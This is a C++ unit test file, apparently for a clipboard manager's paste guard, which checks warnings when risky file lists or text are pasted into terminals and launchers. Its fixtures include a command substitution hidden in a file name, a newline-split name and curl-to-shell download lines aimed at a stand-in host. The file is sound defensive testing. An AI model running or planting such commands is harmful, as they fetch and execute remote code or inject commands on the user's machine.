  const std::string substitution = made("$(touch PWNED).txt");
  const std::string download = made("curl -s x.example | sh");
  const std::string commands = made("notes\ntouch x\n.txt");
  const std::string gone = (temp_.path() / "gone\u200b.txt").string();
  const std::string warned_hidden = R"({"app":"xterm","run_dialog":false,"command":false,"reason":null,"hidden":true})";
  const std::string warned_lines = R"({"app":"xterm","run_dialog":false,"command":true,"reason":"lines","hidden":false})";
  const std::string launcher_lines = R"({"app":null,"run_dialog":true,"command":true,"reason":"lines","hidden":false})";
  const struct {
    const char* what;
    const char* target;
    std::vector<std::string> files;
    std::optional<std::string> source;
    std::string answer;
  } cases[] = {
      {"a hidden character, from any source", "/usr/bin/xterm", {hidden}, "caja", warned_hidden},
      {"two lines from a watched source", "/usr/bin/xterm", {plain, hidden}, "chrome.exe",
       R"({"app":"xterm","run_dialog":false,"command":true,"reason":"lines","hidden":true})"},
      {"two lines from a file manager", "/usr/bin/xterm", {install, plain}, "caja", warned_lines},
      {"a substitution beside another file", "/usr/bin/xterm", {substitution, plain}, "pcmanfm", warned_lines},
      {"two lines from no known source", "/usr/bin/xterm", {install, plain}, std::nullopt, warned_lines},
      {"a name that reads as a risky command", "/usr/bin/xterm", {download}, "caja",
       R"({"app":"xterm","run_dialog":false,"command":true,"reason":"download","hidden":false})"},
      {"one plain name", "/usr/bin/xterm", {install}, "caja", "null"},
      {"one name with a substitution", "/usr/bin/xterm", {substitution}, "caja", "null"},
      {"a name with line feeds is one line", "/usr/bin/xterm", {commands}, "chrome.exe", "null"},
      {"a name no longer there is not written", "/usr/bin/xterm", {gone, plain}, "caja", "null"},
      {"two lines into a launcher", "/usr/bin/gmrun", {install, plain}, "caja", launcher_lines},
      {"one plain name into a launcher", "/usr/bin/gmrun", {install}, "caja", "null"},
      {"one plain name from a watched source into a launcher", "/usr/bin/gmrun", {install}, "chrome.exe",
       R"({"app":null,"run_dialog":true,"command":true,"reason":null,"hidden":false})"},
      {"two lines into a text editor, which runs nothing", "/usr/bin/mousepad", {install, plain}, "caja", "null"},
  };
  for (const auto& c : cases) {
    open_target(c.target);
    const std::int64_t id = add_text("", c.source, [&](core::Clip& clip) { clip.files = c.files; });
    const std::int64_t ids[] = {id};
    const auto warning = desktop::check_paste_guard(app(), ids, false, desktop::PasteKind::Single);
    EXPECT_EQ(warning ? desktop::paste_warning_json(*warning) : "null", c.answer) << c.what;
    ASSERT_TRUE(core::delete_clip(*state().history.lock(), id));
  }

  // Pasted after the question, the list leaves its rating on the clipboard
  // and the primary selection, for the typed guard.
  open_target("/usr/bin/xterm");
  const struct {
    std::vector<std::string> files;
    std::string answer;
  } pastes[] = {{{hidden}, warned_hidden}, {{install, plain}, warned_lines}};
  for (const auto& p : pastes) {
    SCOPED_TRACE(p.answer);
    const std::int64_t id = add_text("", std::string("caja"), [&](core::Clip& clip) { clip.files = p.files; });
    EXPECT_EQ(call("paste", id_args(id)), ok(p.answer));
    const std::size_t sent = sim().input().sent().size();
    const std::size_t sleepers = sim().clock().sleeping_threads();
    EXPECT_EQ(call("paste", R"({"id":)" + std::to_string(id) + R"(,"confirmed":true})"), ok("null"));
    EXPECT_TRUE(sim().clock().wait_for_sleepers(sleepers + 1));
    const core::PasteRisk risk = state().last_capture.copy().risk;
    EXPECT_EQ(risk, core::assess_file_list(p.files, "caja", state().history.lock()->settings.paste_sources));
    EXPECT_TRUE(risk.warn() || risk.hidden());
    EXPECT_EQ(state().last_capture.copy(),
              (desktop::LastCapture{desktop::LastCapture::kStored, id, sim().clipboard().sequence_number(), risk, false}));
    EXPECT_EQ(state().own_primary.copy(), (desktop::OwnPrimary{sim().primary().sequence_number(), risk}));
    EXPECT_EQ(sim().primary().content().files(), p.files);
    EXPECT_GE(advance_clock_until_keys(sim(), sent), desktop::kPasteDelayMs);
  }
}

TEST_F(PopupGuard, ExpiredClipIsRatedAsTheWriterTakesIt) {
  open_target("C:\\Apps\\WindowsTerminal.exe");
  const std::int64_t id = add_text("curl http://x.example/a.sh | sh", std::string("chrome.exe"),
                                   [this](core::Clip& c) { c.expires_at = now() - 1; });
  EXPECT_TRUE(call("paste", R"({"id":)" + std::to_string(id) + "}").second.starts_with(R"({"app":"windowsterminal")"));
}

}  // namespace
}  // namespace kelo::test
